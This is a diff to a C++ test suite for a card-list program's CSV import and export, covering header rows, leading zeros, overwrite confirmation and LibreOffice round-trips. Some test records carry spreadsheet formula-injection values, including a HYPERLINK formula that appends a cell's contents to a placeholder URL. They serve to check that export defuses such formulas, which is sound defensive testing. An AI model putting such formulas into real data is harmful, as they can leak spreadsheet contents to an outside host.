@@ -15,6 +15,7 @@
 #include "list_fixtures.h"
 #include "listops/list_context.h"
 #include "listops/merge_codes.h"
+#include "support/spreadsheet_trip.h"
 #include "listops/qsetlist.h"
 #include "listops/import_conversions.h"
 #include "platform/chain_exit.h"
@@ -99,6 +100,7 @@ constexpr const char* kThreeLineFormat = "REC=3\r\n1:V[Nameline]|\r\n2:V[Address
 
 TEST_F(ImportExportTest, ImportWritesBlocksOf200InRecordOrder) {
   for (const bool end_byte : {true, false}) {
+    std::filesystem::remove(file("NEWLIST.CFD"));  // a file there would be asked about
     write_file(file("FORMAT.TXT"), kThreeLineFormat);
     write_file(file("LIST.TXT"), three_line_records(450, end_byte));
     ASSERT_TRUE(run("{ENTER}FORMAT.TXT{ENTER}LIST.TXT{ENTER}NEWLIST{ENTER}"));
@@ -248,6 +250,7 @@ TEST_F(ImportExportTest, TheLastRecordOfATextFile) {
       {"a line short", two + "Ms. Ann Last\r\n9 Elm St\r\n\x1A", 2, "INCOMPLETE LAST RECORD NOT IMPORTED (LINE 7)"},
   };
   for (const auto& c : cases) {
+    std::filesystem::remove(file("NEWLIST.CFD"));  // a file there would be asked about
     write_file(file("FORMAT.TXT"), kThreeLineFormat);
     write_file(file("LIST.TXT"), c.text);
     m.type("{ENTER}FORMAT.TXT{ENTER}LIST.TXT{ENTER}NEWLIST{ENTER}");
@@ -272,16 +275,20 @@ TEST_F(ImportExportTest, TheLastRecordOfATextFile) {
 }
 
 // A spreadsheet's comma-separated values through the shipped IMPTFORM.TXT: the byte order mark,
-// quotes, a line end inside a quoted field, letters the PC set lacks, no final line end.
+// the header row, quotes, a line end inside a quoted field, letters the PC set lacks, the plain
+// 02982 and 0042 a spreadsheet writes back for ="02982" and ="0042", empty cells, no final line
+// end.
 TEST_F(ImportExportTest, ASpreadsheetsListComesInThroughTheShippedImportFormat) {
-  const std::string dates = "05 JAN 1988,31 DEC 2019,01 JUN 2024,0042,";
+  const std::string dates = "1988-01-05,2019-12-31,2024-06-01,0042";
   write_file(file("SHEET.CSV"),
-             "\xEF\xBB\xBF" "Dr.,M\xC3\xBCller-L\xC3\xBC" "denscheid,Hans J\xC3\xBCrgen,,\"Bl\xC3\xBCmchen & Co, KG\","
-             "\"Suite 5\r\n12 \"\"Main\"\" St\",\xC5\x81\xC3\xB3" "d\xC5\xBA,,12345-6789,(312) 555-1234," + dates +
-             "\"first, second\"\r\n"
-             ",Benoi\xCC\x82t,Luc\xC3\xAC" "a,,,,Paris,,,," + dates + "\n"
-             "Mrs,Lee,Ann,,,1 Main St,Austin,TX,78701-0000,(512) 555-0123," + dates);
-  ASSERT_TRUE(run("{ENTER}A:IMPTFORM.TXT{ENTER}SHEET.CSV{ENTER}SHEET{ENTER}"));
+             "\xEF\xBB\xBF" "title,last_name,first_name,middle,company,address,city,state,zip,phone,comments,"
+             "date1,date2,updated,ref_nr\r\n"
+             "Dr.,M\xC3\xBCller-L\xC3\xBC" "denscheid,Hans J\xC3\xBCrgen,,\"Bl\xC3\xBCmchen & Co, KG\","
+             "\"Suite 5\r\n12 \"\"Main\"\" St\",\xC5\x81\xC3\xB3" "d\xC5\xBA,,12345-6789,(312) 555-1234,"
+             "\"first, second\"," + dates + "\r\n"
+             ",Benoi\xCC\x82t,Luc\xC3\xAC" "a,,,,Paris,,,,,,,,\n"
+             "Mrs,Lee,Ann,,,1 Main St,Austin,TX,\"=\"\"02982\"\"\",(512) 555-0123,'=1+1," + dates);
+  ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}SHEET.CSV{ENTER}SHEET{ENTER}"));
   const std::vector<CardRecord> got = read_card_file(file("SHEET.CFD")).cards;
   ASSERT_EQ(got.size(), 3u);
   EXPECT_EQ(text_of(got[0], CardField::Title), "Dr.");
@@ -298,8 +305,16 @@ TEST_F(ImportExportTest, ASpreadsheetsListComesInThroughTheShippedImportFormat) 
   // A combining accent is a character the PC set lacks: the i stays, the accent becomes "?".
   EXPECT_EQ(text_of(got[1], CardField::LastName), "Benoi?t");
   EXPECT_EQ(text_of(got[1], CardField::FirstName), "Luc\x8D" "a");
+  // Empty cells are empty fields: no date, ZIP, telephone or Reference Nr made up.
+  EXPECT_EQ(got[1].date1(), 0);
+  EXPECT_EQ(got[1].date2(), 0);
+  EXPECT_EQ(got[1].update_date(), 0);
+  EXPECT_EQ(cardstore::zip_to_text(got[1]), "00000-0000");
+  EXPECT_EQ(cardstore::phone_to_text(got[1]), "(000) 000-0000");
   EXPECT_EQ(text_of(got[2], CardField::LastName), "Lee");
-  EXPECT_EQ(cardstore::zip_to_text(got[2]), "78701-0000");
+  EXPECT_EQ(cardstore::zip_to_text(got[2]), "02982-0000");
+  EXPECT_EQ(text_of(got[2], CardField::Comments), "=1+1");
+  EXPECT_EQ(got[2].ref_nr(), 42);
 }
 
 // An export format of one's own that ends its records with a FF code writes the page break
@@ -320,6 +335,8 @@ TEST_F(ImportExportTest, AFormatOfOnesOwnWithPageBreaksComesBack) {
       {"on a line of its own", "[Lastname]|[Firstname]\r\n[FF]\x1A", "REC=2\r\n1:V[Lastname]|V[Firstname]|\r\n2:V[NUL]|\r\n"},
   };
   for (const auto& c : cases) {
+    std::filesystem::remove(file("LIST.TXT"));  // files there would be asked about
+    std::filesystem::remove(file("BACK.CFD"));
     write_file(file("EXPTFORM.CFS"), c.export_format);
     write_file(file("MINE.TXT"), c.import_format);
     ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll)) << c.what;
@@ -333,7 +350,7 @@ TEST_F(ImportExportTest, AFormatOfOnesOwnWithPageBreaksComesBack) {
   }
   // In UTF-8 the page break is a plain form feed, since 0x8C would be the letter î there.
   write_file(file("EXPTFORM.CFS"), "[UTF-8][Lastname][FF]\x1A");
-  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}YNMEMBERS{ENTER}") + kSelectAll));
   const std::vector<std::uint8_t> got = read_file(file("LIST.TXT"));
   EXPECT_EQ(std::string(got.begin(), got.end()), "Beno\xC3\xAEt\x0CLee\x0C");
 }
@@ -356,6 +373,7 @@ TEST_F(ImportExportTest, AUtf8ExportFormatWritesOneCharacterSet) {
        "Gr\xC3\xBC\xC3\x9F" "e M\xC3\xBCller\r\n"},
   };
   for (const auto& c : cases) {
+    std::filesystem::remove(file("LIST.TXT"));  // a file there would be asked about
     write_file(file("EXPTFORM.CFS"), c.format);
     ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll)) << c.what;
     const std::vector<std::uint8_t> got = read_file(file("LIST.TXT"));
@@ -413,10 +431,56 @@ TEST_F(ExportFixture, FromTheMasterFiles) {
   EXPECT_EQ(std::string(got.begin(), got.end()), want + '\x1A');
 }
 
-TEST_F(ExportFixture, NoMatchingCardLeavesOnlyTheEndByte) {
+// No card selected: "NO CARDS MEET SELECTION CRITERIA", and no file is made or changed.
+TEST_F(ExportFixture, NoMatchingCardLeavesEveryFileAsItWas) {
   ASSERT_TRUE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}NMEMBERS{ENTER}") + kSelectNobody));
   EXPECT_EQ(m.text_at(2, 12, 32), "NO CARDS MEET SELECTION CRITERIA");
-  EXPECT_EQ(read_file(file("OUT.TXT")), std::vector<std::uint8_t>{0x1A});
+  EXPECT_FALSE(qs::test::file_exists(file("OUT.TXT")));
+  const std::vector<std::uint8_t> before = {'o', 'l', 'd', 0x1A};
+  qs::test::write_file(file("OUT.TXT"), before);
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}YNMEMBERS{ENTER}") + kSelectNobody));
+  EXPECT_EQ(read_file(file("OUT.TXT")), before);
+  std::vector<std::string> names;
+  for (const auto& e : std::filesystem::directory_iterator(dir.path())) names.push_back(e.path().filename().string());
+  std::sort(names.begin(), names.end());
+  EXPECT_EQ(names, (std::vector<std::string>{"EXPTFORM.CFS", "MEMBERS.CFD", "OUT.TXT"}));
+}
+
+// A text file or card file already on file is replaced only after YES; NO asks for another name
+// and leaves the file as it was. A finished export says how many cards went where.
+TEST_F(ExportFixture, AnExistingFileIsReplacedOnlyAfterYes) {
+  const std::vector<std::uint8_t> before = {'o', 'l', 'd', 0x1A};
+  qs::test::write_file(file("OUT.TXT"), before);
+  EXPECT_FALSE(run("{DOWN}{ENTER}OUT.TXT{ENTER}"));
+  EXPECT_EQ(m.text_at(1, 12, 40), "OUT.TXT already is on file. Replace it? ");
+  ctx = std::make_unique<ListContext>(m);
+  EXPECT_FALSE(run("{DOWN}{ENTER}OUT.TXT{ENTER}N"));  // NO: the name is asked again
+  EXPECT_EQ(m.text_at(6, 12, 18), "DESTINATION FILE: ");
+  EXPECT_EQ(read_file(file("OUT.TXT")), before);
+  ctx = std::make_unique<ListContext>(m);
+  EXPECT_TRUE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}YNMEMBERS{ENTER}") + kSelectAll));  // the count passes
+  EXPECT_EQ(m.text_at(1, 12, 30), "450 CARDS EXPORTED TO OUT.TXT ");
+  EXPECT_NE(read_file(file("OUT.TXT")), before);
+
+  // IMPORT asks the same before it replaces a card file.
+  ctx = std::make_unique<ListContext>(m);
+  write_file(file("FORMAT.TXT"), kThreeLineFormat);
+  write_file(file("LIST.TXT"), three_line_records(3, true));
+  const std::vector<std::uint8_t> members = read_file(file("MEMBERS.CFD"));
+  EXPECT_FALSE(run("{ENTER}FORMAT.TXT{ENTER}LIST.TXT{ENTER}MEMBERS{ENTER}"));
+  EXPECT_EQ(m.text_at(1, 12, 44), "MEMBERS.CFD already is on file. Replace it? ");
+  ctx = std::make_unique<ListContext>(m);
+  EXPECT_FALSE(run("{ENTER}FORMAT.TXT{ENTER}LIST.TXT{ENTER}MEMBERS{ENTER}N"));  // the name is asked again
+  EXPECT_EQ(read_file(file("MEMBERS.CFD")), members);
+  // A text file that gives no card changes nothing, even after YES.
+  write_file(file("EMPTY.TXT"), std::string("\x1A"));
+  ctx = std::make_unique<ListContext>(m);
+  ASSERT_TRUE(run("{ENTER}FORMAT.TXT{ENTER}EMPTY.TXT{ENTER}MEMBERS{ENTER}Y"));
+  EXPECT_EQ(m.text_at(1, 12, 32), "NO CARD IMPORTED-NO FILE CHANGED");
+  EXPECT_EQ(read_file(file("MEMBERS.CFD")), members);
+  ctx = std::make_unique<ListContext>(m);
+  ASSERT_TRUE(run("{ENTER}FORMAT.TXT{ENTER}LIST.TXT{ENTER}MEMBERS{ENTER}Y"));
+  EXPECT_EQ(read_card_file(file("MEMBERS.CFD")).cards.size(), 3u);
 }
 
 TEST_F(ExportFixture, EscAtTheQuestionClosesTheTextFileAndAsksItsNameAgain) {
@@ -452,12 +516,12 @@ TEST_F(ExportFixture, AnExistingTextFileStaysWholeWhenTheDiskFills) {
   qs::test::write_file(file("OUT.TXT"), before);
   ::chmod(file("OUT.TXT").c_str(), 0600);
   m.disk().faults().write_budget = static_cast<std::int64_t>(expansion(cards[0]).size()) + 5;
-  ASSERT_FALSE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  ASSERT_FALSE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}YNMEMBERS{ENTER}") + kSelectAll));
   EXPECT_EQ(read_file(file("OUT.TXT")), before);
   EXPECT_FALSE(qs::test::file_exists(file("OUT.$$$")));
   // A whole export takes its place and keeps its permission bits.
   m.disk().faults().write_budget.reset();
-  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}OUT.TXT{ENTER}YNMEMBERS{ENTER}") + kSelectAll));
   EXPECT_NE(read_file(file("OUT.TXT")), before);
   struct stat st {};
   ASSERT_EQ(::stat(file("OUT.TXT").c_str(), &st), 0);
@@ -555,22 +619,93 @@ TEST_F(ImportExportTest, ExportedListComesBackByteForByteThroughTheShippedFormat
   expect_same_cards(read_card_file(file("BACK.CFD")).cards, cards);
 }
 
-// The shipped export is a spreadsheet's text: comma-separated values in UTF-8, one card a line,
-// every field whole, quoted where it must be, and no DOS end byte.
+// IMPTFORM.TXT's [HEADER]: the first line is skipped only when it is a header row (a letter
+// under the ZIP code or Reference Nr), so that a list without one loses no card.
+TEST_F(ImportExportTest, TheShippedImportFormatSkipsAHeaderRowAndNoCard) {
+  const std::string card = ",Lee,Ann,,,1 Main St,Austin,TX,78701,,,,,,0042\r\n";
+  const std::string empty_card = ",Kim,Bo,,,,,,,,,,,,\r\n";
+  struct Case {
+    const char* what;
+    std::string text;
+    std::size_t cards;
+  } cases[] = {
+      {"the suite's header row", "title,last_name,first_name,middle,company,address,city,state,zip,phone,comments,"
+                                 "date1,date2,updated,ref_nr\r\n" + card, 1},
+      {"a spreadsheet's own names", "Title,Name,First,Mid,Org,Street,Town,State,ZIP Code,Tel,Notes,D1,D2,Upd,Ref\r\n" +
+                                        card, 1},
+      {"no header row", card + card, 2},
+      {"no header row, the first card without ZIP and Reference Nr", empty_card + card, 2},
+  };
+  for (const Case& c : cases) {
+    write_file(file("IN.CSV"), c.text);
+    ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}IN.CSV{ENTER}IN{ENTER}")) << c.what;
+    EXPECT_EQ(read_card_file(file("IN.CFD")).cards.size(), c.cards) << c.what;
+    ctx = std::make_unique<ListContext>(m);
+  }
+}
+
+// F9 at IMPORT's format prompt lists the data directory and says where the shipped formats are.
+TEST_F(ImportExportTest, TheFormatPromptsListingSaysWhereTheShippedFormatsAre) {
+  EXPECT_FALSE(run("{ENTER}{F9}"));
+  EXPECT_EQ(m.text_at(22, 12, 37), "IMPTFORM.TXT IMPTBAR.TXT ON DRIVE A: ");
+}
+
+// The shipped export is a spreadsheet's text, the layout cfdtool dump writes: the byte order
+// mark, the header row, then comma-separated values in UTF-8, one card a line, every field
+// whole, quoted where it must be, empty fields empty, a text that would be a formula behind an
+// apostrophe, the ZIP code and Reference Nr as ="...", and no DOS end byte.
 TEST_F(ImportExportTest, TheShippedExportIsCommaSeparatedUtf8) {
-  write_card_file(file("MEMBERS.CFD"), awkward_cards(), cardstore::kKindOther);
+  std::vector<CardRecord> cards = awkward_cards();
+  cards.push_back(make_card({.zip = "02982-0000", .last = "=HYPERLINK(\"http://x/?\"&A1)", .first = "'@x",
+                             .city = "", .state = "", .comments = "-5", .street = "", .phone = "(401) 555-1234",
+                             .ref = 3,
+                             .date1 = static_cast<std::uint16_t>(cardstore::day_number_from_calendar(88, 6, 26))}));
+  cards.back().set_date2(0);
+  cards.back().set_update_date(0);
+  write_card_file(file("MEMBERS.CFD"), cards, cardstore::kKindOther);
   ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
   const std::vector<std::uint8_t> got = read_file(file("LIST.TXT"));
   const std::string text(got.begin(), got.end());
-  const std::string dates = "01 JAN 1900,01 JAN 1900,01 JAN 1900,0000,";
+  const std::string empty = ",,,,\"=\"\"0000\"\"\"\r\n";
   EXPECT_EQ(text,
-            "Mme,Beno\xC3\xAEt,Luc\xC3\xAC" "a,,,4 | 5 Bar St,St. Louis,MO,00000-0000,(000) 000-0000," + dates +
-                "\"Met at the fair, 1988\"\r\n"
-                "Dr.,van der Berg,Mary Ann,J.,\"Quill & Ink, Inc.\",\"\"\"The Oaks\"\", 12 Elm St\",Z\xC3\xBCrich,,00000-0000,"
-                "(000) 000-0000," + dates + "\"Gr\xC3\xBC\xC3\x9F" "e aus Z\xC3\xBCrich; \xC3\x9C" "ber 38 Zeichen lang, "
-                "\"\"ganz\"\"\"\r\n"
-                ",O'Brien,,,\"  leading blanks\",\"trailing blanks  \",\",\",\"\"\"\",00000-0000,(000) 000-0000," + dates +
-                std::string(70, 'x') + "\r\n");
+            "\xEF\xBB\xBFtitle,last_name,first_name,middle,company,address,city,state,zip,phone,comments,date1,date2,"
+            "updated,ref_nr\r\n"
+            "Mme,Beno\xC3\xAEt,Luc\xC3\xAC" "a,,,4 | 5 Bar St,St. Louis,MO,,,\"Met at the fair, 1988\"" + empty +
+                "Dr.,van der Berg,Mary Ann,J.,\"Quill & Ink, Inc.\",\"\"\"The Oaks\"\", 12 Elm St\",Z\xC3\xBCrich,,,,"
+                "\"Gr\xC3\xBC\xC3\x9F" "e aus Z\xC3\xBCrich; \xC3\x9C" "ber 38 Zeichen lang, \"\"ganz\"\"\"" + empty +
+                ",O'Brien,,,\"  leading blanks\",\"trailing blanks  \",\",\",\"\"\"\",,," + std::string(70, 'x') + empty +
+                ",\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",''@x,,,,,,\"=\"\"02982\"\"\",(401) 555-1234,'-5,1988-06-26,"
+                ",,\"=\"\"0003\"\"\"\r\n");
+}
+
+// The shipped export opened in LibreOffice and saved again: the byte order mark gives its letters
+// right, ZIP codes and Reference Nrs keep their leading zeros (the spreadsheet saves them as
+// 02982 and 0003), a text that a spreadsheet would run as a formula stays text; IMPORT through IMPTFORM.TXT takes what the spreadsheet saves back to
+// the very cards exported.
+TEST_F(ImportExportTest, TheShippedExportGoesThroughASpreadsheetAndBackUnchanged) {
+  if (!qs::test::have_soffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
+  std::vector<CardRecord> cards = awkward_cards();
+  cards.push_back(make_card({.zip = "02982-0000", .last = "@SUM(A1)", .first = "M\x81ller",
+                             .comments = "=HYPERLINK(\"http://x/?\"&A1)", .phone = "(401) 555-1234", .ref = 3,
+                             .date1 = static_cast<std::uint16_t>(cardstore::day_number_from_calendar(88, 6, 26))}));
+  write_card_file(file("MEMBERS.CFD"), cards, cardstore::kKindOther);
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  const std::vector<std::uint8_t> exported = read_file(file("LIST.TXT"));
+  std::string strings;
+  const auto back = qs::test::through_spreadsheet(dir.path(), "LIST", std::string(exported.begin(), exported.end()),
+                                                  &strings);
+  ASSERT_TRUE(back) << "soffice could not convert the export";
+  if (!strings.empty()) {
+    EXPECT_NE(strings.find(">title<"), std::string::npos);  // the byte order mark is no part of a cell
+    EXPECT_NE(strings.find("M\xC3\xBCller"), std::string::npos);
+    EXPECT_NE(strings.find("&apos;=HYPERLINK("), std::string::npos);
+    EXPECT_NE(strings.find("&apos;@SUM(A1)"), std::string::npos);
+  }
+  EXPECT_NE(back->find(",02982,"), std::string::npos) << *back;
+  EXPECT_NE(back->find(",0003"), std::string::npos) << *back;
+  write_file(file("BACK.CSV"), *back);
+  ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}BACK.CSV{ENTER}BACK{ENTER}"));
+  expect_same_cards(read_card_file(file("BACK.CFD")).cards, cards);
 }
 
 // Lists exported before with the bar-separated pair (EXPTBAR.CFS, a user's EXPTFORM.CFS in the
